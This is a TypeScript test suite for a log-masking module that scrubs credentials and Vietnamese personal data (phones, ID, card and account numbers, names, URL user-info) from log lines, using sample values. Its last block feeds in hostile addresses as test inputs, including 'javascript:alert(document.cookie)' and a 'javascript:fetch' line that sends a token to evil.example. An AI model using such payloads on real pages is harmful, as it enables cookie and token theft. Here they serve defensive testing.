import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { logKeyClassOf } from './log_key_policy';
import { forgetLogSecretsForTesting, registerLogSecret } from './log_live_values';
import { LOG_BODY_LIMIT, LOG_MASK, maskedTextOf, maskMap } from './log_mask';
import { loggableAddress } from './loggable_address';

// Live values as the host and the servers hand them over; registered before each case.
const LIVE = {
  accessToken: 'tok-Live-3f9a77c1',
  operatorToken: 'op-Live-88d0e2',
  relayPassword: 'relay-Pw-51c0b3',
  centreToken: 'centre-Tk-9ab41f',
  driverName: 'Nguyễn Văn An',
  driverDob: '01/01/1990',
};

beforeEach(() => Object.values(LIVE).forEach(registerLogSecret));
afterEach(forgetLogSecretsForTesting);

/** [class, value, key, nested key]: each value must vanish by its key, by a nested key and by itself under an unknown key. */
const classes: Array<[string, string, string, string, boolean]> = [
  // The last column: whether the value is known by itself, with no key at all.
  ['access token', LIVE.accessToken, 'access_token', 'accessToken', true],
  ['operator token', LIVE.operatorToken, 'operator_token', 'operatorToken', true],
  ['relay password', LIVE.relayPassword, 'password', 'turn_password', true],
  ['centre token', LIVE.centreToken, 'token', 'centre_token', true],
  ['JWT', 'eyJhbGciOiJIUzI1NiJ9.eyJzdWIiOiIxIn0.c2ln', 'id_token', 'jwt_token', true],
  ['OTP', '482913', 'otp', 'login_otp_code', false],
  ['PIN', '2580', 'pin', 'new_pin', false],
  ['phone', '0901234567', 'phone', 'driverPhone', true],
  ['phone, international', '+84 90 123 4567', 'mobile', 'recipient_phone_number', true],
  ['e-mail', 'an.nguyen@example.com', 'email', 'buyerEmail', true],
  ['identity number', '079000000001', 'identity_no', 'national_identity_value', true],
  ['passport', 'C1234567', 'passport', 'passport_number', false],
  ['bank account', '190366882142', 'bank_account', 'account_number', false],
  ['card number', '4111 1111 1111 1111', 'card_number', 'cardNo', true],
  ['wallet number', '0912345678', 'wallet_phone', 'e_wallet_id', true],
  ['QR payload', '00020101021238570010A000000727012700069704880113190366882142', 'tolvi_qr', 'qrCode', true],
  ['date of birth', '12/05/1990', 'dob', 'date_of_birth', false],
  ['the driver\'s date of birth', LIVE.driverDob, 'birthday', 'birth_date', true],
  ['another person\'s name', 'Trần Thị Bích', 'name', 'customer_name', false],
  ['the driver\'s name', LIVE.driverName, 'driver_name', 'fullName', true],
  ['a home address', '25 Nguyễn Đình Chiểu, Quận 1', 'user_home_address', 'homeAddress', false],
];

describe('the log policy', () => {
  describe.each(classes)('%s', (_label, value, key, nestedKey, byValue) => {
    it('is masked by its key, in a body and in a JSON text', () => {
      const line = maskedTextOf({ [key]: value, flag: 1 });
      expect(line).toBe(`{"${key}":"${LOG_MASK}","flag":1}`);
      expect(maskedTextOf(JSON.stringify({ [key]: value, flag: 1 }))).toBe(line);
    });

    it('is masked by a nested key, in records, lists and maps', () => {
      const body = { data: { items: [{ [nestedKey]: value }], extra: new Map([[nestedKey, value]]) } };
      const line = maskedTextOf(body) ?? '';
      expect(line).not.toContain(value);
      expect(line).toBe(`{"data":{"items":[{"${nestedKey}":"${LOG_MASK}"}],"extra":{"${nestedKey}":"${LOG_MASK}"}}}`);
      expect(maskedTextOf(`=> RESPONSE of /x (HTTP 200) :\n{"data": {"${nestedKey}": "${value}"}}`)).not.toContain(value);
    });

    it(byValue ? 'is masked by its value under an unknown key and in plain text' : 'is known by its key only', () => {
      const line = maskedTextOf({ note: `sent ${value} to the server`, list: [value] }) ?? '';
      const text = maskedTextOf(`curl --request GET 'https://h/x?q=${encodeURIComponent(value)}' --data-binary '{"memo": "${value}"}'`) ?? '';
      if (byValue) {
        expect(line).not.toContain(value);
        expect(text).not.toContain(value);
        expect(text).not.toContain(encodeURIComponent(value));
      } else {
        expect(line).toContain(value);
      }
    });
  });

  it.each([
    ['service_name', 'Xe máy'],
    ['bank_name', 'Vietcombank'],
    ['region_name', 'TP. Hồ Chí Minh'],
    ['amount', 150000],
    ['created_at', 1766880000000],
    ['engagement_id', 70008],
    ['order_code', '0123'],
    ['status', 'completed'],
    ['spin', 3],
    ['app_version', '5.12.3'],
  ])('keeps %s, which is no credential and no personal data', (key, value) => {
    expect(maskedTextOf({ [key]: value })).toBe(JSON.stringify({ [key]: value }));
  });

  it.each([
    ['access_token', 'listed'],
    ['x-refresh-token', 'credential'],
    ['newPassword', 'credential'],
    ['pin_code', 'credential'],
    ['driver_phone', 'phone'],
    ['phoneNumber', 'phone'],
    ['updated_user_email', 'email'],
    ['contact_email_address', 'email'],
    ['id_card_no', 'identity'],
    ['driver_license_number', 'identity'],
    ['bank_account_no', 'account'],
    ['card_holder_name', 'account'],
    ['wallet_number', 'account'],
    ['qr_data', 'qr'],
    ['birthDate', 'birth'],
    ['name', 'name'],
    ['passengerName', 'name'],
    ['receiver_full_name', 'name'],
    ['merchant_name', undefined],
    ['file_name', undefined],
    ['pickup_address', undefined],
    ['accessTokenChannel', undefined],
  ])('puts the key %s in the class %s', (key, expected) => {
    expect(logKeyClassOf(key)).toBe(expected);
  });

  describe('a large body', () => {
    const trip = (i: number) => ({ engagement_id: i, time: '08:30', to_pay: 150000, extras: { from: `${i} Lê Lợi, Quận 1`, to: ['Tân Bình'], customer_phone: '0901234567' } });

    it('is cut near the limit with the count of what was left out, and never walked whole', () => {
      let read = 0;
      const trips = Array.from({ length: 12000 }, (_, i) => ({ ...trip(i), get region_name() {
        read++;
        return 'TP. Hồ Chí Minh';
      } }));
      const body = { flag: 1, data: { trips } };
      expect(JSON.stringify(body).length).toBeGreaterThan(2_000_000);
      read = 0;
      const line = maskedTextOf(body) ?? '';
      expect(line.length).toBeLessThan(LOG_BODY_LIMIT + 600);
      expect(line).not.toContain('0901234567');
      const cut = /"\(cut: (\d+) more items\)"/.exec(line);
      expect(Number(cut?.[1])).toBeGreaterThan(11900);
      expect(Number(cut?.[1]) + read).toBe(12000);
      expect(read).toBeLessThan(100);
    });

    it('as a 2 MB text is cut with the count of characters left out, a value across the cut masked', () => {
      const filler = 'x'.repeat(LOG_BODY_LIMIT * 2 - 5);
      const text = `{"a": "${filler} ${LIVE.accessToken} 0901234567 ${'y'.repeat(2_000_000)}"}`;
      const line = maskedTextOf(text) ?? '';
      expect(line.length).toBeLessThan(10_000);
      expect(line).toMatch(/…\(cut: \d+ more characters\)$/);
      expect(line).not.toContain(LIVE.accessToken.slice(0, 6));
      expect(line).not.toContain('090123');
    });

    it('as the shared log\'s indented JSON stays within the limit', () => {
      const line = maskedTextOf({ trips: Array.from({ length: 5000 }, (_, i) => trip(i)) }, { indent: 5 }) ?? '';
      expect(line.length).toBeLessThan(LOG_BODY_LIMIT * 2);
      expect(line).toContain('\n          {');
      expect(line).toContain('more items)');
    });
  });

  it('cuts a cycle in records, lists and maps, and keeps repeated (not cyclic) values', () => {
    const shared = { city: 'HN' };
    const record: Record<string, unknown> = { a: shared, b: shared, access_token: LIVE.accessToken };
    record.self = record;
    const list: unknown[] = [record];
    list.push(list);
    const map = new Map<string, unknown>([['list', list]]);
    map.set('map', map);
    expect(maskedTextOf(map)).toBe(
      '{"list":[{"a":{"city":"HN"},"b":{"city":"HN"},"access_token":"***","self":"[Circular]"},"[Circular]"],"map":"[Circular]"}',
    );
  });

  it('writes values that are not text', () => {
    class Money {
      constructor(readonly amount: number) {}
      toJSON() {
        return { amount: this.amount, holder_name: 'Trần Thị Bích' };
      }
    }
    class Plain {
      phone = '0901234567';
      count = 2;
    }
    const body = {
      n: 1.5,
      yes: true,
      none: null,
      gone: undefined,
      big: 12n,
      sym: Symbol('s'),
      fn: function refresh() {},
      at: new Date(Date.UTC(2026, 11, 27, 1, 2, 3)),
      bad: new Date(Number.NaN),
      error: new Error(`failed for ${LIVE.accessToken}`),
      set: new Set(['0901234567', 2]),
      bytes: new Uint8Array(16),
      money: new Money(5),
      plain: new Plain(),
      nan: Number.NaN,
    };
    expect(JSON.parse(maskedTextOf(body) ?? '')).toEqual({
      n: 1.5,
      yes: true,
      none: null,
      big: '12n',
      sym: 'Symbol(s)',
      fn: '[function refresh]',
      at: '2026-12-27T01:02:03.000Z',
      bad: 'Invalid Date',
      error: 'Error: failed for ***',
      set: ['***', 2],
      bytes: '[Uint8Array of 16 bytes]',
      money: { amount: 5, holder_name: '***' },
      plain: { phone: '***', count: 2 },
      nan: null,
    });
    expect([maskedTextOf(12), maskedTextOf(false), maskedTextOf(null), maskedTextOf(undefined), maskedTextOf(12n)]).toEqual(['12', 'false', null, null, '12']);
  });

  it('leaves the logged value itself untouched', () => {
    const body = { access_token: LIVE.accessToken, items: Array.from({ length: 3000 }, (_, i) => ({ phone: '0901234567', i })) };
    const masked = maskMap(body);
    expect(body.access_token).toBe(LIVE.accessToken);
    expect(body.items).toHaveLength(3000);
    expect(body.items[0].phone).toBe('0901234567');
    expect(masked.access_token).toBe(LOG_MASK);
  });
});

describe('a personal number inside a message', () => {
  // A bare number is masked by a shape no amount, date, time or trip id has; any other number only
  // when a word naming it as personal stands right before it.
  it.each([
    ['an old identity card', 'Số CMND 123456789 đã được dùng', 'Số CMND *** đã được dùng'],
    ['an identity card, "là" and a colon', 'CMND là: 123456789.', 'CMND là: ***.'],
    ['a citizen identity in groups', 'CCCD: 079 090 123 456 không hợp lệ', 'CCCD: *** không hợp lệ'],
    ['a citizen identity by itself', 'đối chiếu 079090123456 thất bại', 'đối chiếu *** thất bại'],
    ['an identity card without diacritics', 'so chung minh nhan dan 123456789', 'so chung minh nhan dan ***'],
    ['a passport', 'Hộ chiếu C1234567 hết hạn', 'Hộ chiếu *** hết hạn'],
    ['an identity number in English', 'ID number 123456789 is taken', 'ID number *** is taken'],
    ['a bank account', 'Số tài khoản 19034567890123 không tồn tại', 'Số tài khoản *** không tồn tại'],
    ['an account by its short name', 'STK: 0071000612345 (Vietcombank)', 'STK: *** (Vietcombank)'],
    ['an account in quotes', 'tài khoản "1903456789" bị khóa', 'tài khoản "***" bị khóa'],
    ['a card, not a valid one', 'Thẻ số 9704 3612 3456 7890 bị từ chối', 'Thẻ số *** bị từ chối'],
    ['a card in English', 'card number 4111-1111-1111-1112 declined', 'card number *** declined'],
    ['a phone without its 0', 'SĐT 912345678 chưa đăng ký', 'SĐT *** chưa đăng ký'],
    ['a phone by itself', 'gọi 0912 345 678 để xác nhận', 'gọi *** để xác nhận'],
    ['a phone in its international form', 'Phone: +84 912 345 678', 'Phone: ***'],
    ['a phone in dotted groups', 'gọi 0912.345.678 để xác nhận', 'gọi *** để xác nhận'],
    ['a phone in percent-encoded groups', 'gọi 0912%20345%20678 để xác nhận', 'gọi *** để xác nhận'],
    ['a card in percent-encoded groups', 'trả bằng 4111%201111%201111%201111 lỗi', 'trả bằng *** lỗi'],
    ['in a reply body', '{"flag":144,"message":"Số CMND 123456789 đã được dùng…"}', '{"flag":144,"message":"Số CMND *** đã được dùng…"}'],
  ])('masks %s', (_label, text, expected) => {
    expect(maskedTextOf(text)).toBe(expected);
  });

  it.each([
    ['an amount after a card word', 'Nạp thẻ 100000 thành công'],
    ['an amount in a refusal', 'Mã chỉ áp dụng cho nạp thẻ từ 100.000đ'],
    ['a balance', 'Số dư tài khoản 12000000'],
    ['an amount in a currency', 'Tài khoản 150000000 đ, ví 2500000₫'],
    ['a trip, its time and date', 'Chuyến 123456789 lúc 08:30 ngày 12/05/2024, cước 100000'],
    ['a booking id', 'Mã đặt chỗ 987654321 đã huỷ'],
    ['a trip id of the gateway', '{"engagement_id":8300123456,"to_pay":150000}'],
    ['a count after an account word', 'Tài khoản của bạn bị khóa 24 giờ'],
    ['a number before the word', 'Đã chuyển 1500000 vào tài khoản'],
    ['a number past other words', 'Thẻ của bạn hết hạn ngày 31/12/2026'],
    ['a hotline', 'Gọi tổng đài 1900 6868 để được hỗ trợ'],
    ['a version and a time stamp', 'app_version 5.12.3 at 1766880000000'],
    ['a screen size', 'Screen size: Size(360.0, 640.0)'],
    ['a position', 'lat=10.7769 lng=106.7009'],
  ])('keeps %s', (_label, text) => {
    expect(maskedTextOf(text)).toBe(text);
  });
});

describe('an address with a user and password in it', () => {
  // Each case is written as a log would write it; the user-info goes, the host and the rest stay.
  it.each([
    ['a log line', () => maskedTextOf('GET https://claim:secret@api.zuvo.vn/claim/start failed'), 'GET https://***@api.zuvo.vn/claim/start failed'],
    ['a user without a password', () => maskedTextOf('open https://claim@api.zuvo.vn/x'), 'open https://***@api.zuvo.vn/x'],
    ['a loopback host with its port', () => maskedTextOf('http://dev:pw-1@127.0.0.1:8990/finish?id=7'), 'http://***@127.0.0.1:8990/finish?id=7'],
    ['an "@" inside the password', () => maskedTextOf('https://claim:p@ss@h.zuvo.vn/'), 'https://***@h.zuvo.vn/'],
    ['a reply body', () => maskedTextOf({ data: { claim_url: 'https://claim:secret@h.zuvo.vn/p?id=7' } }), '{"data":{"claim_url":"https://***@h.zuvo.vn/p?id=7"}}'],
    ['a reply body as JSON text', () => maskedTextOf('{"data":{"claim_url":"https://claim:secret@h.zuvo.vn/p"}}'), '{"data":{"claim_url":"https://***@h.zuvo.vn/p"}}'],
    ['escaped slashes', () => maskedTextOf('reply {"link":"https:\\/\\/claim:secret@h.zuvo.vn\\/p"'), 'reply {"link":"https:\\/\\/***@h.zuvo.vn\\/p"'],
    ['an address inside a query value', () => maskedTextOf('https://zuvo.vn/open?next=https%3A%2F%2Fclaim%3Asecret%40h.zuvo.vn%2Fp&x=1'), 'https://zuvo.vn/open?next=https%3A%2F%2F***%40h.zuvo.vn%2Fp&x=1'],
    ['a header line', () => maskedTextOf('Referer: https://claim:secret@h.zuvo.vn/p\napp_version: 5'), 'Referer: https://***@h.zuvo.vn/p\napp_version: 5'],
    ['a request header', () => JSON.stringify([...maskMap(new Map([['Referer', 'https://claim:secret@h.zuvo.vn/p']]))]), '[["Referer","https://***@h.zuvo.vn/p"]]'],
    ['a command line', () => maskedTextOf("curl --request GET 'https://claim:secret@h.zuvo.vn/p' -H 'Referer: ftp://u:p@files.zuvo.vn/a'"), "curl --request GET 'https://***@h.zuvo.vn/p' -H 'Referer: ftp://***@files.zuvo.vn/a'"],
    ['an address object', () => maskedTextOf({ at: new URL('https://claim:secret@h.zuvo.vn/p') }), '{"at":"https://***@h.zuvo.vn/p"}'],
    ['an allowed address', () => loggableAddress('https://claim:secret@h.zuvo.vn/p', { refused: false }), 'https://***@h.zuvo.vn/p'],
  ])('is masked in %s', (_label, produce, expected) => {
    const line = produce();
    expect(line).toBe(expected);
    expect(line).not.toMatch(/claim:|secret|pw-1|p@ss|u:p@/);
  });

  it.each([
    ['an "@" in the path', 'https://cdn.zuvo.vn/icons/car@2x?v=3'],
    ['an address, then words with an "@"', 'https://zuvo.vn/help, then ask @support'],
    ['an address, then a quoted value', '{"url":"https://zuvo.vn/a","tag":"x@y"}'],
  ])('leaves %s alone', (_label, text) => {
    expect(maskedTextOf(text)).toBe(text);
  });
});

describe('loggableAddress', () => {
  it.each([
    ['javascript:alert(document.cookie)', 'javascript:'],
    ['  JavaScript:fetch("https://evil.example/?t=" + token)', 'javascript:'],
    ['data:text/html;base64,PHNjcmlwdD4=', 'data:'],
    ['ftp://user:pw@files.example:2121/dir/a.txt?token=abc#x', 'ftp://files.example:2121/dir/a.txt'],
    ['intent://scan/#Intent;scheme=zxing;end', 'intent://scan/'],
    ['no address at all', '(no scheme)'],
    [`https://evil.example/p/${LIVE.accessToken}?access_token=abc`, 'https://evil.example/p/***'],
  ])('gives a refused %s as %s', (address, expected) => {
    expect(loggableAddress(address, { refused: true })).toBe(expected);
  });

  it('gives an allowed address masked, query included', () => {
    expect(loggableAddress(`https://zuvo.vn/promo?id=7&access_token=${LIVE.accessToken}&phone=0901234567`, { refused: false })).toBe(
      'https://zuvo.vn/promo?id=7&access_token=***&phone=***',
    );
  });

  it.each([
    ['tel:0901234567', 'tel:***'],
    ['tel:+1 415 555 0100', 'tel:***'],
    ['sms:19001234?body=Mã của tôi', 'sms:***'],
    ['mailto:an.nguyen@example.com', 'mailto:***'],
    ['tel:', 'tel:'],
    ['zuvo://wallet?phone=0901234567', 'zuvo://wallet?phone=***'],
  ])('gives an allowed address without a host, %s, as its scheme and a mask', (address, expected) => {
    expect(loggableAddress(address, { refused: false })).toBe(expected);
  });
});
